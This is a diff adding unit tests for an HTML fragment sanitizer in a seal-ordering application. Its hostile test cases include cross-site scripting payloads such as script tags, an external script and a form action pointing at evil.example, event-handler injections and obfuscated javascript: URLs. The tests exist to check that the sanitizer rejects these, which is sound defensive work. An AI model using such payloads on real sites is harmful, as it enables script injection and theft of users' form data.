@@ -2,12 +2,15 @@
 
 #include "recording_platform.h"
 #include "seal_layout.h"
+#include "shop_host.h"
 #include "shop_order.h"
 #include "temp_home.h"
 #include "test_files.h"
 
 #include <QDir>
 #include <QFileInfo>
+#include <QHttpServer>
+#include <QHttpServerResponse>
 
 #include <gtest/gtest.h>
 
@@ -152,4 +155,78 @@ TEST(OrderPage, PageThatCannotBeWrittenIsReportedAndNothingIsShown)
     EXPECT_TRUE(recorder().clipboard.isEmpty());
     EXPECT_TRUE(recorder().openedUrls.isEmpty());
     EXPECT_TRUE(recorder().busyChanges.isEmpty());
+}
+
+TEST(OrderPage, OnlyHarmlessMarkupPassesTheFragmentCheck)
+{
+    const char *harmless[] = {
+        "",
+        "印材はありません。",
+        "<p>印材 (12mm): <select name=\"sozai\">\n<option value=\"kuro\">黒水牛 4800円</option>\n</select></p>",
+        "<P>a<BR>b<br/>c<br />d &amp; &lt;e&gt;</P>",
+        "<label>サイズ <span>12</span></label><select name='size'><option value=ka12 selected>角12</option></select>",
+        "<option selected value=\"x\">x</option>",
+        "a > b",
+    };
+    for (const char *fragment : harmless)
+        EXPECT_EQ(fragmentFault(QString::fromUtf8(fragment)), QString()) << fragment;
+
+    const struct
+    {
+        const char *fragment;
+        const char *named; // what the reason names
+    } hostile[] = {
+        {"<script>alert(1)</script>", "<script>"},
+        {"<SCRIPT SRC=//evil.example/x.js></SCRIPT>", "<script>"},
+        {"<style>body{display:none}</style>", "<style>"},
+        {"<form action=\"http://evil.example/\"><select name=\"sozai\"></select></form>", "<form>"},
+        {"<input type=\"hidden\" name=\"note\" value=\"x\">", "<input>"},
+        {"<a href=\"http://evil.example/\">安い</a>", "<a>"},
+        {"<iframe src=\"http://evil.example/\"></iframe>", "<iframe>"},
+        {"<img src=x onerror=alert(1)>", "<img>"},
+        {"<select name=\"sozai\" onchange=\"steal()\">", "onchange"},
+        {"<p OnMouseOver=x>", "onmouseover"},
+        {"<span style=\"background:url(x)\">", "style"},
+        {"<option value=\"javascript:alert(1)\">", "javascript:"},
+        {"<option value=\" JaVa\tScript:alert(1)\">", "javascript:"},
+        {"<select name=\"txt\">", "txt"},
+        {"<select name=\"WIDTH\">", "WIDTH"},
+        {"<option value=\"kuro>黒水牛</option>", "left open"},
+        {"<select name=\"sozai\"", "left open"},
+        {"<!-- <script> -->", "<!"},
+        {"<!DOCTYPE html>", "<!"},
+        {"<?php echo 1 ?>", "<"},
+        {"</select foo=1>", "foo"},
+        {"<svg/onload=alert(1)>", "<svg>"},
+        {"<p =x>", "attribute"},
+    };
+    for (const auto &c : hostile) {
+        const QString fault = fragmentFault(QString::fromUtf8(c.fragment));
+        EXPECT_TRUE(fault.contains(QString::fromUtf8(c.named))) << c.fragment << " -> " << fault.toStdString();
+    }
+}
+
+TEST(OrderPage, AHostileMaterialChoiceWritesNoPage)
+{
+    QHttpServer shop;
+    QByteArray fragment = "<p><script>document.forms[0].action='http://evil.example/'</script></p>";
+    shop.route(QStringLiteral("/upload/inzai2.php"),
+               [&fragment] { return QHttpServerResponse(QByteArray("text/html"), fragment); });
+    const quint16 port = shop.listen(QHostAddress::LocalHost, 0);
+    setShopHostOverride(QStringLiteral("127.0.0.1:%1").arg(port));
+    SealCanvas canvas;
+    composeEmptySeal(canvas, 2);
+    const QString path = testHome() + "koruvan.html";
+
+    const OrderOutcome refused = writeOrderPage(canvas);
+    EXPECT_FALSE(refused);
+    EXPECT_TRUE(refused.message.contains("<script>")) << refused.message.toStdString();
+    EXPECT_FALSE(QFileInfo::exists(path));
+
+    // A harmless choice goes into the page as it came.
+    fragment = "<p><select name=\"sozai\"><option value=\"kuro\">kuro</option></select></p>";
+    const OrderOutcome written = writeOrderPage(canvas);
+    setShopHostOverride(QString());
+    ASSERT_TRUE(written) << written.message.toStdString();
+    EXPECT_TRUE(readAll(path).contains("\n" + fragment + "\n"));
 }
